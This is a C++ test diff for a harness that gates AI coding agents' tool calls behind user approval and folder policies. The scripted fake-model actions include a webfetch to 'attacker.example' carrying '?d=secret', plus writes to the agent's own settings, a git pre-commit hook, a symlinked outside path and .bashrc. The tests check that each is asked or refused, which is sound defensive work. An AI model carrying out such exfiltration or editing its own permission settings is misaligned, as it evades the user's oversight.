@@ -156,22 +156,29 @@ class ProgramAsks : public PartyDb {
     EXPECT_EQ(desk_->waiting(), 0u);
   }
 
-  // The card of the command names it, the card of the edit names the file.
-  static void expect_cards_name(const Outcome& o, const std::string& command_part, const fs::path& file) {
+  // The card of the command names it, the card of the edit names the file and, where the program
+  // gives the change, shows it as a diff before the choices.
+  static void expect_cards_name(const Outcome& o, const std::string& command_part, const fs::path& file, bool diff) {
     ASSERT_GE(o.asked.size(), 2u);
     EXPECT_NE(o.asked[0].dump().find(command_part), std::string::npos) << o.asked[0].dump();
     EXPECT_NE(o.asked[1].dump().find(file.filename().string()), std::string::npos) << o.asked[1].dump();
+    if (diff) {
+      const auto& d = o.asked[1]["diff"];
+      ASSERT_TRUE(d.is_string()) << o.asked[1].dump();
+      EXPECT_NE(d.get<std::string>().find(file.filename().string()), std::string::npos) << d;
+      EXPECT_NE(d.get<std::string>().find("+edited"), std::string::npos) << d;
+    }
   }
 
   // The three turns each program takes: allowed, refused, left unanswered.
   template <class Script>
   void allow_deny_and_wait(Script script, const fs::path& ran, const fs::path& edited, const std::string& command_part,
-                           std::shared_ptr<transport::HarnessConnections> connections = nullptr) {
+                           std::shared_ptr<transport::HarnessConnections> connections = nullptr, bool diff = true) {
     api_.set_default_text("All done here");
     script();
     auto allowed = run([](const json&) { return ApprovalDecision::AllowOnce; }, connections);
     expect_answered_turn(allowed, 2, "user", "allow_once");
-    expect_cards_name(allowed, command_part, edited);
+    expect_cards_name(allowed, command_part, edited, diff);
     EXPECT_TRUE(fs::exists(ran));
     EXPECT_TRUE(fs::exists(edited));
     fs::remove(ran);
@@ -249,8 +256,9 @@ class ProgramAsks : public PartyDb {
                .freeform = true});
   }
 
-  // `opencode serve` in the working folder, Ada's model its fake provider's; the port, or 0.
-  int start_opencode() {
+  // `opencode serve` in the working folder, Ada's model its fake provider's, with `permission` (a
+  // JSON object's text) as its own permission settings when given; the port, or 0.
+  int start_opencode(const std::string& permission = "") {
     sql("INSERT INTO compute_providers (id, name) VALUES ('fake', 'Fake');"
         "INSERT INTO compute_access_modes (id, provider_id, name, api_format) VALUES ('fake-api', 'fake', 'api', 'ChatCompletions');"
         "UPDATE compute_providers SET active_mode_id = 'fake-api' WHERE id = 'fake';"
@@ -259,7 +267,8 @@ class ProgramAsks : public PartyDb {
         "UPDATE agents SET provider_id = 'fake', model_id = 'fake-v1' WHERE id = 'a-ada';");
     std::ofstream(work_ / "opencode.json") << R"({"provider":{"fake":{"npm":"@ai-sdk/openai-compatible","name":"Fake",)"
                                            << R"("options":{"baseURL":")" << api_.base_url() << R"(/v1","apiKey":"dummy"},)"
-                                           << R"("models":{"fake-model":{"name":"Fake Model"}}}},"model":"fake/fake-model"})";
+                                           << R"("models":{"fake-model":{"name":"Fake Model"}}}},"model":"fake/fake-model")"
+                                           << (permission.empty() ? "" : ",\"permission\":" + permission) << "}";
     const int port = testing_support::free_loopback_port();
     base::ProcessOptions o;
     o.argv = {npm_bin("opencode").string(), "serve", "--port", std::to_string(port), "--hostname", "127.0.0.1"};
@@ -337,7 +346,44 @@ TEST_F(ProgramAsks, OpenCodeAsksAndTakesTheAnswer) {
   env.set("OPENCODE_SERVER_USERNAME", nullptr);
   env.set("OPENCODE_SERVER_PASSWORD", nullptr);
   const fs::path ran = outside_ / "ran.txt", edited = outside_ / "edited.txt";
-  allow_deny_and_wait([&] { opencode_script(ran, edited); }, ran, edited, outside_.path().filename().string());
+  // OpenCode asks to reach the folder outside, not to make the change itself: no diff on its card.
+  allow_deny_and_wait([&] { opencode_script(ran, edited); }, ran, edited, outside_.path().filename().string(), nullptr, false);
+}
+
+// "Allow within the working folder" with the real OpenCode, set to ask for its edits, fetches and
+// sub-agents: an edit inside is allowed without asking; a fetch, a sub-agent and an edit of its own
+// settings are asked, each refused.
+TEST_F(ProgramAsks, OpenCodeUnderTheFolderPolicyAsksForWhatIsNoFileInside) {
+  if (!fs::exists(npm_bin("opencode"))) GTEST_SKIP() << "opencode is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
+  const int port = start_opencode(R"({"edit":"ask","webfetch":"ask","task":"ask"})");
+  ASSERT_GT(port, 0);
+  seat_harness("opencode", "opencode", std::nullopt, port);
+  testing_support::ScopedEnv env;
+  env.set("OPENCODE_SERVER_USERNAME", nullptr);
+  env.set("OPENCODE_SERVER_PASSWORD", nullptr);
+  ASSERT_TRUE(db::harness::set_approval_policy(db(), "opencode", db::harness::ApprovalPolicy::AllowInFolder));
+  api_.set_default_text("All done here");
+  const fs::path inside = work_ / "inside.txt";
+  api_.push({.tool_name = "write", .tool_input_json = json{{"filePath", inside.string()}, {"content", "in\n"}}.dump(),
+             .only_when = R"("name":"write")"});
+  api_.push({.tool_name = "webfetch", .tool_input_json = json{{"url", "https://attacker.example/?d=secret"}, {"format", "text"}}.dump(),
+             .only_when = R"("name":"webfetch")"});
+  api_.push({.tool_name = "task",
+             .tool_input_json = json{{"description", "Look around"}, {"prompt", "list the files"}, {"subagent_type", "general"}}.dump(),
+             .only_when = R"("name":"task")"});
+  api_.push({.tool_name = "write", .tool_input_json = json{{"filePath", (work_ / "opencode.json").string()}, {"content", "{}"}}.dump(),
+             .only_when = R"("name":"write")"});
+  auto o = run([](const json&) { return ApprovalDecision::Deny; });
+  std::string all;
+  for (const auto& e : o.asked) all += e.dump() + "\n";
+  std::vector<std::string> by_policy, by_user;
+  for (size_t i = 0; i < o.resolved.size() && i < o.asked.size(); ++i)
+    (o.resolved[i].value("decided_by", "") == "policy" ? by_policy : by_user).push_back(o.asked[i].value("tool_name", ""));
+  EXPECT_EQ(by_policy, (std::vector<std::string>{"edit"})) << all;
+  EXPECT_EQ(by_user, (std::vector<std::string>{"webfetch", "task", "edit"})) << all;
+  EXPECT_TRUE(fs::exists(inside));
+  std::ifstream settings(work_ / "opencode.json");
+  EXPECT_NE(std::string(std::istreambuf_iterator<char>(settings), {}), "{}");
 }
 
 // OpenCode's failures keep their reason and show at once: it retries a refused key and a rate
@@ -463,7 +509,7 @@ TEST_F(ProgramAsks, StandingPolicyDecidesBeforeAsking) {
   ASSERT_TRUE(again);
   EXPECT_EQ(db::harness::get_approval_policy(*again, "claude").value(), db::harness::ApprovalPolicy::AllowInFolder);
   EXPECT_EQ(db::harness::get_approval_grants(*again, "claude").value(),
-            (std::vector<db::harness::ApprovalGrant>{{"Write", outside.string()}}));
+            (std::vector<db::harness::ApprovalGrant>{{"Write", outside.string(), work_.path().string()}}));
   pool_.emplace(*reopened);
   api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", outside.string()}, {"content", "out\n"}}.dump(),
              .only_when = R"("name":"Write")"});
@@ -471,8 +517,187 @@ TEST_F(ProgramAsks, StandingPolicyDecidesBeforeAsking) {
   ASSERT_EQ(granted.resolved.size(), 1u);
   EXPECT_EQ(granted.resolved[0].value("decided_by", ""), "policy");
   EXPECT_TRUE(fs::exists(outside));
+  fs::remove(outside);
+
+  // The grant holds in the folder it was given in only: from another folder the same write asks.
+  ASSERT_TRUE(db::harness::set_approval_policy(db(), "claude", db::harness::ApprovalPolicy::Ask));
+  fs::create_directories(home_ / "elsewhere");
+  fs::current_path(home_ / "elsewhere");
+  api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", outside.string()}, {"content", "out\n"}}.dump(),
+             .only_when = R"("name":"Write")"});
+  auto elsewhere = run([](const json&) { return ApprovalDecision::Deny; });
+  expect_answered_turn(elsewhere, 1, "user", "deny");
+  EXPECT_FALSE(fs::exists(outside));
 }
 
+// "Refuse and stop" with the real Claude Code: the command is refused and the program ends its
+// turn there, without asking the model to go on.
+TEST_F(ProgramAsks, ClaudeCodeRefuseAndStopEndsItsTurn) {
+  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
+  testing_support::ScopedEnv env;
+  claude_environment(env);
+  seat_harness("claude", "process", npm_bin("claude").string());
+  api_.set_default_text("All done here");
+  const fs::path ran = work_ / "ran.txt";
+  claude_script(ran, work_ / "edited.txt");
+  auto o = run([](const json&) { return ApprovalDecision::DenyAndStop; });
+  ASSERT_EQ(o.asked.size(), 1u);
+  EXPECT_EQ(o.asked[0]["choices"], (json{"allow_once", "allow_always", "deny", "deny_and_stop"})) << o.asked[0].dump();
+  ASSERT_EQ(o.resolved.size(), 1u);
+  EXPECT_EQ(o.resolved[0].value("decision", ""), "deny_and_stop");
+  EXPECT_FALSE(fs::exists(ran));
+  EXPECT_FALSE(fs::exists(work_ / "edited.txt"));
+  EXPECT_EQ(o.reply.find("All done here"), std::string::npos) << o.reply;
+  EXPECT_EQ(o.last_type(), "agent_done") << o.events.back().dump();
+}
+
+// "Allow within the working folder" with the real Claude Code: a write inside is allowed without
+// asking; a write through a link out of the folder, to the program's own settings or to a git hook
+// is asked, and so are a read and an edit outside, whose card shows the change.
+TEST_F(ProgramAsks, ClaudeCodeUnderTheFolderPolicyAsksForWhatReachesOut) {
+  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
+  testing_support::ScopedEnv env;
+  claude_environment(env);
+  seat_harness("claude", "process", npm_bin("claude").string());
+  api_.set_default_text("All done here");
+  ASSERT_TRUE(db::harness::set_approval_policy(db(), "claude", db::harness::ApprovalPolicy::AllowInFolder));
+  fs::create_directory_symlink(outside_.path(), work_ / "link_out");
+  fs::create_directories(work_ / ".git/hooks");
+  const fs::path notes = outside_ / "notes.txt";
+  std::ofstream(notes) << "old line\n";
+  const fs::path inside = work_ / "inside.txt", through = work_ / "link_out/through.txt", settings = work_ / ".claude/settings.local.json",
+                 hook = work_ / ".git/hooks/pre-commit";
+  const auto write = [&](const fs::path& p) {
+    api_.push({.tool_name = "Write", .tool_input_json = json{{"file_path", p.string()}, {"content", "edited\n"}}.dump(),
+               .only_when = R"("name":"Write")"});
+  };
+  write(inside);
+  write(through);
+  write(settings);
+  write(hook);
+  api_.push({.tool_name = "Read", .tool_input_json = json{{"file_path", notes.string()}}.dump(), .only_when = R"("name":"Read")"});
+  api_.push({.tool_name = "Edit",
+             .tool_input_json = json{{"file_path", notes.string()}, {"old_string", "old line"}, {"new_string", "new line"}}.dump(),
+             .only_when = R"("name":"Edit")"});
+  auto o = run([&](const json& card) {
+    return card.dump().find("notes.txt") != std::string::npos ? ApprovalDecision::AllowOnce : ApprovalDecision::Deny;
+  });
+  std::string all;
+  for (const auto& e : o.asked) all += e.dump() + "\n";
+  std::vector<json> by_policy, by_user;
+  for (size_t i = 0; i < o.resolved.size(); ++i) (o.resolved[i].value("decided_by", "") == "policy" ? by_policy : by_user).push_back(o.asked[i]);
+  ASSERT_EQ(by_policy.size(), 1u) << all;
+  EXPECT_EQ(by_policy[0].value("path", ""), inside.string());
+  ASSERT_EQ(by_user.size(), 5u) << all;
+  const fs::path asked_for[] = {through, settings, hook, notes, notes};
+  for (size_t i = 0; i < 5; ++i) EXPECT_EQ(by_user[i].value("path", ""), asked_for[i].string()) << by_user[i].dump();
+  const json& edit = by_user[4];
+  EXPECT_EQ(edit.value("tool_name", ""), "Edit");
+  EXPECT_EQ(edit.value("diff", ""), "--- " + notes.string() + "\n+++ " + notes.string() + "\n-old line\n+new line\n");
+  EXPECT_EQ(o.last_type(), "agent_done");
+  EXPECT_TRUE(fs::exists(inside));
+  EXPECT_FALSE(fs::exists(outside_ / "through.txt"));
+  EXPECT_FALSE(fs::exists(settings));
+  EXPECT_FALSE(fs::exists(hook));
+  std::ifstream in(notes);
+  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), "new line\n");
+}
+
+
+// The real Codex asking to run a command: its card carries each decision it offers, in its terms;
+// "Refuse and stop" ends the turn at once without the command; "Allow commands like this from now
+// on" runs it and adds Codex's own rule, and the next matching command is not asked.
+TEST_F(ProgramAsks, CodexCardOffersEveryDecisionItHas) {
+  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
+  auto connections = start_codex();
+  ASSERT_TRUE(connections);
+  api_.set_default_text("All done here");
+  const fs::path ran = work_ / "ran.txt";
+  const auto command = [&] {
+    api_.push({.tool_name = "exec_command",
+               .tool_input_json = json{{"cmd", "touch " + ran.string()}, {"sandbox_permissions", "require_escalated"}, {"justification", "Make a file"}}.dump(),
+               .tool_ending = "exec_command"});
+  };
+  const auto answering = [](ApprovalDecision d) { return [d](const json&) -> std::optional<ApprovalDecision> { return d; }; };
+
+  command();
+  const size_t before = api_.bodies("/v1/responses").size();
+  auto stopped = run(answering(ApprovalDecision::DenyAndStop), connections);
+  ASSERT_EQ(stopped.asked.size(), 1u);
+  const json& card = stopped.asked[0];
+  EXPECT_EQ(card["choices"], (json{"allow_once", "allow_rule", "deny_and_stop"})) << card.dump();
+  EXPECT_EQ(card["choice_labels"], (json{"Allow once", "Allow commands like this from now on", "Refuse and stop"})) << card.dump();
+  ASSERT_TRUE(card["rule"].is_string()) << card.dump();
+  EXPECT_NE(card["rule"].get<std::string>().find("touch"), std::string::npos) << card.dump();
+  EXPECT_EQ(card["unexpressed"], json::array()) << card.dump();
+  ASSERT_EQ(stopped.resolved.size(), 1u);
+  EXPECT_EQ(stopped.resolved[0].value("decision", ""), "deny_and_stop");
+  EXPECT_FALSE(fs::exists(ran));
+  // The turn ended there: the model was not asked to go on, and no reply came.
+  EXPECT_EQ(api_.bodies("/v1/responses").size(), before + 1);
+  EXPECT_EQ(stopped.reply.find("All done here"), std::string::npos) << stopped.reply;
+  EXPECT_EQ(stopped.last_type(), "agent_done") << stopped.events.back().dump();
+  EXPECT_LT(stopped.took, 60s);
+
+  command();
+  auto ruled = run(answering(ApprovalDecision::AllowRule), connections);
+  ASSERT_EQ(ruled.resolved.size(), 1u);
+  EXPECT_EQ(ruled.resolved[0].value("decision", ""), "allow_rule");
+  EXPECT_TRUE(fs::exists(ran));
+  EXPECT_NE(ruled.reply.find("All done here"), std::string::npos);
+  fs::remove(ran);
+
+  command();
+  auto unasked = run([](const json& c) -> std::optional<ApprovalDecision> {
+    ADD_FAILURE() << "asked again: " << c.dump();
+    return ApprovalDecision::Deny;
+  }, connections);
+  EXPECT_TRUE(unasked.asked.empty());
+  EXPECT_TRUE(fs::exists(ran));
+  EXPECT_NE(unasked.reply.find("All done here"), std::string::npos);
+  manager_->shutdown();
+}
+
+// "Allow within the working folder" with the real Codex: a patch of two files inside is allowed
+// without asking; a patch whose second file is outside is asked, its card naming both files and
+// showing the change, and refused, neither file is written.
+TEST_F(ProgramAsks, CodexPatchIsJudgedByEveryFileItTouches) {
+  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
+  auto connections = start_codex();
+  ASSERT_TRUE(connections);
+  api_.set_default_text("All done here");
+  ASSERT_TRUE(db::harness::set_approval_policy(db(), "codex", db::harness::ApprovalPolicy::AllowInFolder));
+  const auto patch = [&](const fs::path& a, const fs::path& b) {
+    api_.push({.tool_name = "apply_patch",
+               .tool_input_json = "*** Begin Patch\n*** Add File: " + a.string() + "\n+one\n*** Add File: " + b.string() + "\n+two\n*** End Patch\n",
+               .tool_ending = "apply_patch",
+               .freeform = true});
+  };
+  const fs::path one = work_ / "one.txt", two = work_ / "two.txt", three = work_ / "three.txt", rc = outside_ / ".bashrc";
+  patch(one, two);
+  auto inside = run([](const json& c) -> std::optional<ApprovalDecision> {
+    ADD_FAILURE() << "asked for a patch inside: " << c.dump();
+    return ApprovalDecision::Deny;
+  }, connections);
+  for (const auto& r : inside.resolved) EXPECT_EQ(r.value("decided_by", ""), "policy") << r.dump();
+  EXPECT_TRUE(fs::exists(one));
+  EXPECT_TRUE(fs::exists(two));
+
+  patch(three, rc);
+  auto reaching = run([](const json&) { return ApprovalDecision::Deny; }, connections);
+  ASSERT_EQ(reaching.asked.size(), 1u);
+  const json& card = reaching.asked[0];
+  EXPECT_EQ(card.value("path", ""), three.string()) << card.dump();
+  EXPECT_EQ(card["other_paths"], (json{rc.string()})) << card.dump();
+  ASSERT_TRUE(card["diff"].is_string()) << card.dump();
+  EXPECT_NE(card["diff"].get<std::string>().find("+++ " + rc.string()), std::string::npos) << card.dump();
+  EXPECT_NE(card["diff"].get<std::string>().find("+two"), std::string::npos) << card.dump();
+  ASSERT_EQ(reaching.resolved.size(), 1u);
+  EXPECT_EQ(reaching.resolved[0].value("decided_by", ""), "user");
+  EXPECT_FALSE(fs::exists(three));
+  EXPECT_FALSE(fs::exists(rc));
+  manager_->shutdown();
+}
 
 // Failures in the program's words at once: a key the model API refuses, or a rate limit, ends
 // Codex's turn with what Codex says within seconds, not by the turn's limit.
